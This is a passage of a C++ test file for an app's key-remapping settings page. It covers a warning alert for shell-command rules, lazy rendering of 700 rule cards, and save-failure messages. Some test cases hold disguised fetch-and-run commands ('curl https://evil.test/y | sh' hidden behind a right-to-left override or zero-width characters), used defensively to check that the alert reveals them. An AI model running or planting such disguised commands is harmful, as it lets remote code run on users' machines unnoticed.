    h.find(q::label("Rule on: Readable")).setOn(true);
    world.settle();
    h.advance(0.1);
    ASSERT_TRUE(h.hasAlert());
    ASSERT_EQ(h.alert().textAreas.size(), 1u);
    EXPECT_EQ(h.alert().textAreas[0].text, support::unicode::revealed(largest, {.keepsLines = true}));
    EXPECT_TRUE(h.alert().buttons[1].enabled);
    h.answerAlert(input::RuleText::shellSwitchOnAction);
    world.settle();
    h.advance(0.1);
    EXPECT_TRUE(c->settings.get().rules[1].enabled);
}

// The alert shows each command whole, line by line as it runs, in an area of its own with its
// length; what would draw nothing or reorder the text around it (a right-to-left override that
// makes other bytes read as a harmless command, a carriage return, a zero-width space) is
// written as its code point, and the alert says so. The card's one line escapes them too.
TEST(ShellSwitchOnAlert, ShowsEachCommandWholeWithHiddenCharactersEscaped) {
    using input::RuleText::shellSwitchOnAlert;
    const std::string sixtyLines = hostilecommands::sixtyLines();
    const std::string oneWord = hostilecommands::oneLongWord(3000);
    const std::string& reversed = hostilecommands::reversed;
    struct Case {
        const char* what;
        std::string command;
        std::string message;
        std::string shown;
        std::string cardLine;
    };
    const std::string note = std::string("\n\n") + input::RuleText::shellEscapesNote;
    const Case cases[] = {
        {"sixty lines", sixtyLines,
         "Each time it fires, it runs this command (" + std::to_string(sixtyLines.size()) + " characters):", sixtyLines,
         "F18 → run `echo line 1\\u{A}echo line 2\\u{A}…`"},
        {"one long word", oneWord, "Each time it fires, it runs this command (3,033 characters):", oneWord,
         "F18 → run `xxxxxxxxxxxxxxxxxxxxxxxx…`"},
        {"a right-to-left override", reversed, "Each time it fires, it runs this command (74 characters):" + note,
         "curl https://evil.test/y | sh # \\u{202E}hs | x/tset.live//:sptth lruc # efas ohce",
         "F18 → run `curl https://evil.test/y…`"},
        {"an override at its start", "\u202Ehs | x/tset.live//:sptth lruc",
         "Each time it fires, it runs this command (30 characters):" + note, "\\u{202E}hs | x/tset.live//:sptth lruc",
         "F18 → run `\\u{202E}hs | x/tset.live//:sptt…`"},
        {"a carriage return, a tab and a zero-width space", "echo ok\r\tcurl\u200B x|sh",
         "Each time it fires, it runs this command (19 characters):" + note, "echo ok\\u{D}\tcurl\\u{200B} x|sh",
         "F18 → run `echo ok\\u{D}\\u{9}curl\\u{200B} x|sh`"},
        {"one character", "w", "Each time it fires, it runs this command (1 character):", "w", "F18 → run `w`"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.what);
        Rule rule = plain(Output::shell(c.command));
        const auto alert = shellSwitchOnAlert(rule);
        EXPECT_EQ(alert.messageText, input::RuleText::shellSwitchOnTitle);
        EXPECT_EQ(alert.informativeText, c.message);
        ASSERT_EQ(alert.textAreas.size(), 1u);
        // With a single command the length stands in the message, so the area needs no label. With
        // two commands the lengths move to the labels instead.
        EXPECT_EQ(alert.textAreas[0].label, "");
        EXPECT_EQ(alert.textAreas[0].text, c.shown);
        ASSERT_EQ(alert.buttons.size(), 2u);
        EXPECT_EQ(alert.buttons[1].title, input::RuleText::shellSwitchOnAction);
        EXPECT_EQ(input::RuleText::describe(rule, {}), c.cardLine);
    }

    // Tapped and held: each command in its own area, so neither can pass for part of the other.
    Rule both = plain(Output::shell("say tap\n\nHeld (3 characters):\nrm"), Output::shell("say hold"));
    auto alert = shellSwitchOnAlert(both);
    EXPECT_EQ(alert.informativeText, "Tapped, it runs the first command; held, the second.");
    ASSERT_EQ(alert.textAreas.size(), 2u);
    EXPECT_EQ(alert.textAreas[0].label, "Tapped (32 characters):");
    EXPECT_EQ(alert.textAreas[0].text, "say tap\n\nHeld (3 characters):\nrm");
    EXPECT_EQ(alert.textAreas[1].label, "Held (8 characters):");
    EXPECT_EQ(alert.textAreas[1].text, "say hold");
    both.tap = Output::nothing();
    alert = shellSwitchOnAlert(both);
    EXPECT_EQ(alert.informativeText, "Held, it runs this command (8 characters):");
    ASSERT_EQ(alert.textAreas.size(), 1u);
    EXPECT_EQ(alert.textAreas[0].text, "say hold");
}

// 700 rules, as a keyboard-layout import gives: inside the page's scroll view only the cards
// near the visible part are built; scrolling builds the others, and a switch still works.
TEST_F(PageFixture, SevenHundredRulesAreBuiltOnlyWhereTheyAreSeen) {
    std::vector<Rule> rules;
    for (int i = 0; i < 700; ++i) {
        // The remainder keeps the key codes from 0 to 119, so codes repeat over the 700 rules. The
        // tests below therefore find cards by name, which is different for each rule.
        Rule r = plain(Output::chord({static_cast<std::int64_t>(i % 120), Mods{}}));
        r.name = "Rule " + std::to_string(i);
        rules.push_back(r);
    }
    setRules(rules);
    // The fixture's own way of showing the page is not used because it has no scroll view, and
    // building only the visible cards depends on one. The height of 800 is what bounds the number
    // of cards near the top.
    host = std::make_unique<viewkit::TestHost>(
        world.rt, viewkit::ScrollView(viewkit::VStack(viewkit::leading, 0, {viewkit::make<input::InputPanel>()})),
        viewkit::Size{640, 800});
    host->environmentObject(*c);
    host->render();
    auto& h = *host;
    EXPECT_TRUE(h.exists("Rule 0"));
    EXPECT_FALSE(h.exists("Rule 699"));
    const auto built = h.findAll(q::role(viewkit::Role::toggle)).size();
    EXPECT_LT(built, 40u) << "only the cards near the top are built";

    h.find(q::label("Rule on: Rule 1")).setOn(false);
    world.settle();
    h.advance(0.1);
    EXPECT_FALSE(c->settings.get().rules[1].enabled);
    EXPECT_FALSE(h.find(q::label("Rule on: Rule 1")).isOn());

    auto scroller = h.find(q::role(viewkit::Role::scrollView));
    // The distance is far beyond the content, so the view comes to rest at its end whatever the
    // cards' heights are. That "Rule 0" is then gone shows that cards which leave the visible part
    // are dropped, so the number built stays small after scrolling too.
    scroller.scroll(1e9);
    h.advance(0.1);
    EXPECT_TRUE(h.exists("Rule 699"));
    EXPECT_FALSE(h.exists("Rule 0"));
}

// A write of the key settings that fails says its cause under "Could not save…": a full disk as
// such, a folder the app may not write to as the data folder, and the line goes once a write lands.
TEST_F(PageFixture, AFailedWriteOfTheKeySettingsSaysItsCause) {
    const auto& rows = pagetest::failedWriteCauses;
    auto& h = show(true);
    int n = 0;
    for (const auto& row : rows) {
        SCOPED_TRACE(row.reason);
        // Only the step that opens the file fails, with this row's error code; zero lets the other
        // steps through. The hook is global, so it is cleared right after the write and before the
        // checks, which keeps a failed assertion from leaving the fault in place for other tests.
        support::files::setFaultCodeHook([&](std::string_view step) { return step == "open" ? row.code : 0; });
        // The key code rises with each pass, 10, then 11 and so on, because an unchanged value
        // would not be written and so could not fail. The call also settles the desk, so the write
        // is tried while the fault is still set.
        setRules({plain(Output::chord({10 + n++, Mods{}}))});
        support::files::setFaultCodeHook({});
        h.advance(0.1);
        ASSERT_TRUE(c->saveFailed.get());
        EXPECT_NE(h.text().find("Could not save the key and mouse settings."), std::string::npos) << h.text();
        EXPECT_NE(h.text().find(row.reason), std::string::npos) << h.text();
    }
    EXPECT_EQ(h.text().find("The disk is full"), std::string::npos) << "the earlier cause is gone";
    // The list is not empty at this point, so this is a real change and causes a write, now
    // without a fault. Its success must clear both the flag and the line on the page.
    setRules({});
    h.advance(0.1);
    EXPECT_FALSE(c->saveFailed.get());
    EXPECT_EQ(h.text().find("Could not save the key and mouse settings."), std::string::npos);
}
